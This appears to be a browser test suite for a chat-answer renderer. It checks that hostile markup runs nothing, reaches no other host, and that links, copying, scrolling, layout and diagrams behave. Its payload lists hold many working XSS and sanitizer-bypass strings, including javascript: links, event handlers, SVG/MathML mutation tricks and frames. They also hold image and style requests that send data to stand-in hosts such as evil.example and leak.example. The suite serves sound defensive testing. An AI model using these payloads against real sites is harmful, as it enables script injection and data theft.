/*
 * Draws answers in a real browser and checks what the browser then does with them: hostile markup
 * runs nothing, no resource is asked of another host, grouped blocks look like the undivided text,
 * and links, copying, scrolling and diagrams behave. Each test mounts the same fixture through the
 * kit. The fetching tests go through mountRouted, which has the route in place before the answer
 * is drawn, and call later() before they read the recorded foreign addresses. The layout test
 * measures one page twice with groupedLayout, first whole and then in groups.
 */
import type { Page } from 'playwright-core';
import { expect, it } from 'vitest';
import { describeChromium, saveShot, type ChromiumKit, type MountedFixture } from '../../test/chromium-kit';

const FIXTURE = 'ui/workspace/answer/fixtures/answer.fixture.tsx';
/**
 * A call that the hostile answers plant in handlers, scripts and addresses; the test afterwards
 * reads the page's kelbrixCanaryCalls counter.
 */
const CANARY = 'kelbrixCanary()';

/** Answers that try to run the canary, open a dialog or reach another host. */
const HOSTILE_ANSWERS: Array<[string, string]> = [
  [
    'event-handler attributes',
    `<img src="x" onerror="${CANARY}"><b onmouseover="${CANARY}" onclick="${CANARY}">hover</b>`,
  ],
  [
    'autofocus handlers',
    `<input autofocus onfocus="${CANARY}"><details open ontoggle="${CANARY}"><summary>s</summary></details>`,
  ],
  ['a javascript: link in Markdown', `[click me](javascript:${CANARY})`],
  ['an entity-hidden link in Markdown', `[click me](jav&#x09;ascript:${CANARY})`],
  ['an autolink with a script address', `<javascript:${CANARY}>`],
  ['a javascript: image in Markdown', `![pic](javascript:${CANARY})`],
  ['a reference-style script link', `[click me][x]\n\n[x]: javascript:${CANARY}`],
  ['a javascript: link in raw HTML', `<a href="javascript:${CANARY}">click me</a>`],
  ['an entity-hidden raw link', `<a href="&#106;&#97;vascript&colon;${CANARY}">click me</a>`],
  ['a data: link', `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">click me</a>`],
  ['a vbscript: link', `<a href="vbscript:msgbox(1)">click me</a>`],
  ['a script element', `<script>${CANARY}; alert(1)</script>`],
  [
    'SVG tricks',
    `<svg onload="${CANARY}"><script>${CANARY}</script><a href="javascript:${CANARY}"><text y="20">click me</text></a><animate onbegin="${CANARY}" attributeName="x" dur="1s"/><image href="https://evil.example/i.png"/></svg>`,
  ],
  [
    'MathML tricks',
    `<math><mtext><table><mglyph><style><img src=x onerror="${CANARY}"></style></mglyph></table></mtext><maction actiontype="statusline" xlink:href="javascript:${CANARY}">click me</maction></math>`,
  ],
  [
    'a frame',
    `<iframe src="javascript:${CANARY}"></iframe><iframe srcdoc="<script>parent.${CANARY}</script>"></iframe><iframe src="https://evil.example/"></iframe>`,
  ],
  [
    'a style element and attribute',
    `<style>@import url(https://evil.example/s.css); body { background: url(https://evil.example/b.png) }</style><p style="background:url(https://evil.example/p.png)">styled</p>`,
  ],
  [
    'a form',
    `<form action="https://evil.example/f"><input name="q" value="x"><button formaction="javascript:${CANARY}">click me</button></form>`,
  ],
  [
    'embedded objects',
    `<object data="javascript:${CANARY}"></object><embed src="https://evil.example/e.swf"><link rel="stylesheet" href="https://evil.example/l.css"><meta http-equiv="refresh" content="0;url=javascript:${CANARY}"><base href="https://evil.example/">`,
  ],
  [
    'a template and noscript',
    `<template><img src=x onerror="${CANARY}"></template><noscript><img src=x onerror="${CANARY}"></noscript>`,
  ],
  [
    'mutation tricks',
    `<noscript><p title="</noscript><img src=x onerror=${CANARY}>"></noscript><xmp><img src=x onerror=${CANARY}></xmp>`,
  ],
];

/** Answers that would have the page fetch a picture (or anything else) from another host. */
const FETCHING_ANSWERS: Array<[string, string]> = [
  ['a Markdown picture', '![resume line](https://leak.example/md.png?line=Ada%20Lovelace)'],
  ['a reference-style picture', '![code][shot]\n\n[shot]: https://leak.example/ref.png?code=x%3D1'],
  ['a picture inside a link', '[![badge](https://leak.example/badge.png)](https://docs.example/)'],
  ['a raw picture', '<img src="https://leak.example/raw.png" alt="raw" loading="eager">'],
  ['a picture set', '<img srcset="https://leak.example/set.png 1x, https://leak.example/set2.png 2x" alt="set">'],
  [
    'a picture element',
    '<picture><source srcset="https://leak.example/source.png"><img src="https://leak.example/pic.png" alt="pic"></picture>',
  ],
  [
    'media',
    '<video poster="https://leak.example/poster.png" src="https://leak.example/v.mp4"></video><audio src="https://leak.example/a.mp3" autoplay></audio>',
  ],
  ['an image button', '<input type="image" src="https://leak.example/input.png" alt="go">'],
  [
    'backgrounds',
    `<p style="background:url(https://leak.example/bg.png)">styled</p><div style="background-image:url('https://leak.example/bg2.png')">s</div><table background="https://leak.example/t.png"><tr><td>cell</td></tr></table>`,
  ],
  [
    'links to resources',
    '<link rel="stylesheet" href="https://leak.example/l.css"><link rel="preload" as="image" href="https://leak.example/p.png">',
  ],
  ['embedded objects', '<object data="https://leak.example/o.png"></object><embed src="https://leak.example/e.png">'],
  [
    'an SVG picture',
    '<svg><image href="https://leak.example/svg.png"/><image xlink:href="https://leak.example/x.png"/></svg>',
  ],
];

/**
 * Routes every request of the page from now on: those to its own origin go through, in order,
 * and those to any other host are recorded and refused.
 */
async function routeEveryRequest(view: MountedFixture) {
  // Both lists are filled by the route handler for as long as the page lives. The foreign one is
  // handed out itself, not as a copy, so a test sees addresses that were added after mountRouted
  // returned.
  const own: string[] = [];
  const foreign: string[] = [];
  // The route sits on the browser context, not on the page, so a window opened by the answer is
  // covered as well.
  await view.context.route('**/*', (route) => {
    const url = route.request().url();
    // The slash after the origin matters: without it, an origin on port 80 written out in full
    // would also match the same host on port 8080.
    if (!url.startsWith(`${view.origin}/`)) {
      foreign.push(url);
      return route.abort('blockedbyclient');
    }
    own.push(url);
    return route.continue();
  });
  return {
    foreign,
    /** Resolves once a request the page makes only now has come through the route. */
    async later(): Promise<void> {
      // The query makes this address one that nothing else on the page asks for, so finding it
      // among the page's own requests can only mean that this fetch came through. A request the
      // answer made earlier has then been recorded too.
      const marker = `${view.origin}/index.html?after-answer`;
      // The response is dropped inside the page, because evaluate sends its result back to the
      // test and a Response object is of no use there.
      await view.page.evaluate((address) => fetch(address).then(() => undefined), marker);
      await expect.poll(() => own.includes(marker)).toBe(true);
    },
  };
}

/** Mounted with no answer yet, every request routed, then the answer drawn. */
async function mountRouted(kit: ChromiumKit, content: string) {
  // The route needs the context and origin that mounting gives, so it cannot be set up first. The
  // fixture is therefore mounted without content: an answer passed here could send its requests
  // before anything was listening.
  const view = await kit.mount(FIXTURE, {});
  const routed = await routeEveryRequest(view);
  await view.render({ content: `Before\n\n${content}\n\nAfter` });
  // The closing paragraph comes after the content under test, so its text shows that the drawing
  // got past that content.
  await expect.poll(() => view.page.getByTestId('answer').textContent()).toContain('After');
  return { view, ...routed };
}

/**
 * Resolves once every image left in the answer has loaded or failed, and the events that the
 * loads, hovers and clicks queued (error, focus, toggle, animation) have been dispatched.
 */
async function queuedEventsRun(page: Page): Promise<void> {
  // An image counts as complete when it has failed as well as when it has loaded, so a broken
  // address does not hang the wait. With no image left, every() holds for the empty list and the
  // wait ends at once.
  await page.waitForFunction(() =>
    Array.from(document.querySelectorAll<HTMLImageElement>('[data-testid="answer"] img')).every(
      (image) => image.complete,
    ),
  );
  // The second frame callback runs only after the first frame has been dealt with, and the zero
  // timeout then puts the resolve behind tasks that are already waiting. Resolving at once could
  // let a test read its counters before a queued handler had run.
  await page.evaluate(
    () =>
      new Promise<void>((resolve) => requestAnimationFrame(() => requestAnimationFrame(() => setTimeout(resolve, 0)))),
  );
}

/**
 * An answer of more blocks than a few groups hold, with each kind of block first in a group and
 * last in one: the gaps between blocks are the blocks' own, wherever the groups fall.
 */
const GROUPED_ANSWER = [
  '## A heading first',
  '# A larger heading',
  '| case | output |\n|---|---|\n| basic | [0, 1] |',
  '```python\nprint("fence")\n```',
  '- one\n- two',
  '1. first\n2. second',
  '> quoted',
  '---',
  '### A small heading',
]
  .flatMap((kind, index) => [kind, ...Array.from({ length: 14 }, (_, n) => `Filler ${index}.${n} of the group.`), kind])
  .join('\n\n');

/** Each block's kind and place in the answer, and what the answer looks like, once it stands still. */
async function groupedLayout(view: MountedFixture) {
  const read = () =>
    view.page.evaluate(() => {
      const answer = document.querySelector('.kelbrix-answer')!;
      // Tops are measured from the answer's own top, so its place on the page does not enter the
      // comparison.
      const top = answer.getBoundingClientRect().top;
      // Groups are opened up and other children taken as they are, so the whole drawing and the
      // grouped one both give one flat list of blocks in order.
      const blocks = Array.from(answer.children).flatMap((child) =>
        child.classList.contains('kelbrix-answer-group') ? Array.from(child.children) : [child],
      );
      return blocks.map((block) => {
        const box = block.getBoundingClientRect();
        // One string for each block, such as "h2 0 32" for a heading 32 pixels high at the very
        // top, makes two readings easy to compare and a difference easy to read.
        return `${block.localName} ${box.top - top} ${box.height}`;
      });
    });
  // A font that arrives late changes line heights, so nothing is measured before the fonts are
  // ready.
  await view.page.evaluate(() => document.fonts.ready.then(() => undefined));
  let before = await read();
  // Two readings one frame apart must agree before the layout counts as still; after a difference,
  // the newer reading becomes the one to match.
  for (;;) {
    await view.page.evaluate(() => new Promise((resolve) => requestAnimationFrame(resolve)));
    const now = await read();
    if (now.join() === before.join()) break;
    before = now;
  }
  // The picture is taken only after the layout has settled, and with animations disabled, since
  // the caller compares the two pictures byte for byte.
  return { blocks: before, picture: await view.page.getByTestId('answer').screenshot({ animations: 'disabled' }) };
}

describeChromium(
  'answers in Chromium',
  (kit) => {
    it.each(HOSTILE_ANSWERS)('an answer carrying %s runs nothing', async (_name, hostile) => {
      const view = await kit().mount(FIXTURE, { content: `Before\n\n${hostile}\n\nAfter` });
      const { page } = view;
      const answer = page.getByTestId('answer');
      await expect.poll(() => answer.textContent()).toContain('After');
      // Touch everything left: hover, focus and click each element (clicks never navigate away).
      const count = await answer.locator('*').count();
      // The count is taken once, but nth(i) looks the element up afresh at each use. If a click
      // made the answer shorter, the places past its end match nothing and are skipped as not
      // visible.
      for (let i = 0; i < count; i++) {
        const element = answer.locator('*').nth(i);
        // This check answers at once, whereas hovering over a hidden element would wait out its
        // full second.
        if (!(await element.isVisible())) continue;
        // An element may be covered or refuse the pointer; that is no failure here, because the
        // test judges only what the page did in the end.
        await element.hover({ timeout: 1000 }).catch(() => undefined);
        await element.click({ timeout: 1000, modifiers: [] }).catch(() => undefined);
      }
      // Error, focus and toggle handlers run some time after the markup is in place, so the checks
      // below would come too early without this wait.
      await queuedEventsRun(page);
      // The counter must be exactly 0: if the page had never defined it, the value would be
      // undefined and the test would fail instead of passing without proof.
      expect(await page.evaluate(() => (window as unknown as { kelbrixCanaryCalls: number }).kelbrixCanaryCalls)).toBe(
        0,
      );
      // Some of the answers call alert or msgbox, which do not touch the counter, so dialogs are
      // checked separately. Problems of other kinds are left out of this check.
      expect(view.problems.filter((problem) => problem.kind === 'dialog')).toEqual([]);
      expect(view.requests.filter((url) => !url.startsWith(view.origin))).toEqual([]);
      // A refresh, a submitted form or a followed link would show here as a changed address.
      expect(page.url()).toBe(`${view.origin}/index.html`);
      // It is not enough that nothing ran: the elements and attributes that could run something
      // must be gone from the document.
      expect(
        await answer.locator('script, style, iframe, form, object, embed, svg, math, [onerror], [style]').count(),
      ).toBe(0);
    });

    it.each(FETCHING_ANSWERS)('an answer carrying %s fetches nothing from another host', async (_name, fetching) => {
      const { view, foreign, later } = await mountRouted(kit(), fetching);
      // Styles and frames are worked out, and anything the answer asked for is on its way.
      await queuedEventsRun(view.page);
      // This has to come after the wait for events and before the list is read; an empty list
      // proves something only once earlier requests have had their turn.
      await later();
      expect(foreign).toEqual([]);
      // An element that has not fetched yet might still do so later, for instance when it scrolls
      // into view, so none that loads media may remain.
      expect(
        await view.page.getByTestId('answer').locator('img, picture, source, video, audio, [srcset]').count(),
      ).toBe(0);
    });

    it('shows a picture as its alt text beside its address, a link the user may open', async () => {
      // Both addresses hold percent-encoded signs and are compared as written, so %20 and %3D must
      // be neither decoded nor encoded a second time on the way to the link.
      const md = 'https://leak.example/cv.png?line=Ada%20Lovelace';
      const raw = 'https://leak.example/screen.png?code=x%3D1';
      const { view, foreign, later } = await mountRouted(
        kit(),
        `The candidate: ![resume line](${md}) and <img src="${raw}" alt="screen code">.\n\n[![badge](https://leak.example/b.png)](https://docs.example/)`,
      );
      const answer = view.page.getByTestId('answer');
      expect(await answer.locator('img').count()).toBe(0);
      for (const [alt, address] of [
        ['resume line', md],
        ['screen code', raw],
      ] as const) {
        const picture = answer.locator('.kelbrix-answer-picture', { hasText: alt });
        // The single space between the two comes from AnswerPicture, which adds it only when there
        // is both a text and an address.
        expect(await picture.innerText()).toBe(`${alt} ${address}`);
        const link = picture.getByRole('link', { name: address });
        expect(await link.getAttribute('href')).toBe(address);
        expect(await link.getAttribute('target')).toBe('_blank');
        expect(await link.getAttribute('rel')).toBe('noopener noreferrer');
      }
      // Inside a link, the picture's address is text: a link holds no other.
      const docs = answer.getByRole('link', { name: 'badge https://leak.example/b.png' });
      expect(await docs.getAttribute('href')).toBe('https://docs.example/');
      expect(await answer.locator('a a').count()).toBe(0);
      await later();
      expect(foreign).toEqual([]);
      await saveShot(view.page, 'answer-pictures');
    });

    it('lays out an answer drawn in groups of blocks as the whole text drawn at once', async () => {
      // The undivided drawing comes first and serves as the measure; the same page then draws the
      // same text in groups, so window and fonts are equal for both.
      const view = await kit().mount(FIXTURE, { content: GROUPED_ANSWER, whole: true });
      const whole = await groupedLayout(view);
      await view.render({ content: GROUPED_ANSWER });
      // The answer makes 144 blocks, which at 16 to a group gives 9 groups. The check also shows
      // that the second drawing really is grouped; otherwise two undivided drawings would match
      // and prove nothing.
      expect(await view.page.locator('.kelbrix-answer-group').count()).toBeGreaterThan(8);
      const grouped = await groupedLayout(view);
      // Each of the 9 kinds gives 16 blocks: itself, 14 fillers and itself again. That is exactly
      // one group, so each kind both opens and closes one.
      expect(grouped.blocks).toHaveLength(9 * 16);
      // Places and heights are compared before the pictures because a mismatch here names the
      // block, while unequal pictures say only that something differs.
      expect(grouped.blocks).toEqual(whole.blocks);
      expect(grouped.picture.equals(whole.picture)).toBe(true);
    });

    it('opens a link in a new window with no opener and no referrer', async () => {
      const view = await kit().mount(FIXTURE, { content: 'Read [the docs](https://docs.example/page).' });
      const link = view.page.getByRole('link', { name: 'the docs' });
      expect(await link.getAttribute('target')).toBe('_blank');
      expect(await link.getAttribute('rel')).toBe('noopener noreferrer');
    });

    it('copies a fence through the web view’s clipboard and says so', async () => {
      const view = await kit().mount(FIXTURE, { content: '```python\nprint("hi")\n```' });
      await view.page.getByRole('button', { name: 'Copy' }).click();
      await expect.poll(() => view.page.getByRole('button', { name: 'Copied' }).count()).toBe(1);
      // The copied text is the code alone, without the fence lines or a final line break.
      expect(await view.page.evaluate(() => navigator.clipboard.readText())).toBe('print("hi")');
    });

    it('scrolls a long line sideways inside the fence, never the answer', async () => {
      // The line comes to 380 characters: 14 before the repeats, 60 times 6, and 6 at the end.
      const line = `const value = ${'"x" + '.repeat(60)}"end";`;
      const view = await kit().mount(FIXTURE, { content: `\`\`\`js\n${line}\n\`\`\`` });
      const sizes = await view.page.evaluate(() => {
        const body = document.querySelector('.kelbrix-code-fence-body')!;
        const answer = document.querySelector('[data-testid="answer"]')!;
        return {
          scrolls: body.scrollWidth > body.clientWidth,
          vertical: body.scrollHeight > body.clientHeight,
          answerOverflows: answer.scrollWidth > answer.clientWidth,
        };
      });
      // The fence body must be wider than its box but no taller, so the line stays unwrapped and
      // causes no vertical scrolling, and the answer around it must not grow wider.
      expect(sizes).toEqual({ scrolls: true, vertical: false, answerOverflows: false });
    });

    it('draws a Mermaid diagram as SVG', async () => {
      const view = await kit().mount(FIXTURE, { diagram: 'graph TD\n  A[Start] --> B[End]' });
      const svg = view.page.locator('.kelbrix-mermaid svg');
      // The renderer is imported only when a diagram is first drawn, so the wait has to cover
      // loading it as well as drawing.
      await svg.waitFor({ timeout: 15_000 });
      // Labels may be drawn as SVG text or as HTML inside a foreignObject, so both are read, and
      // one that contains the word is enough.
      expect(await svg.locator('text, foreignObject').allTextContents()).toEqual(
        expect.arrayContaining([expect.stringContaining('Start')]),
      );
      // Only direct children of the body are looked at, since the drawing itself sits deeper,
      // inside the component. No wait is needed: renderDiagram clears its working elements before
      // its promise settles, and so before the drawing is shown.
      expect(await view.page.locator('body > [id^="dmermaid-"], body > [id^="mermaid-"]').count()).toBe(0);
    });

    it('shows the source of a broken diagram and leaves nothing in the document', async () => {
      const source = 'graph TD\n  A --> {{{ broken';
      const view = await kit().mount(FIXTURE, { diagram: source });
      await view.page.getByText('Mermaid render failed').waitFor({ timeout: 15_000 });
      expect(await view.page.locator('.kelbrix-mermaid-source').textContent()).toBe(source);
      // Stricter than the check after a successful drawing: whatever stands beside the root
      // counts, under any id. The markup is returned instead of a count so that a failure shows
      // what was left.
      const stray = await view.page.evaluate(() =>
        Array.from(document.body.children)
          .filter((element) => element.id !== 'root')
          .map((element) => element.outerHTML),
      );
      expect(stray).toEqual([]);
    });
  },
  { fixtures: [FIXTURE] },
);
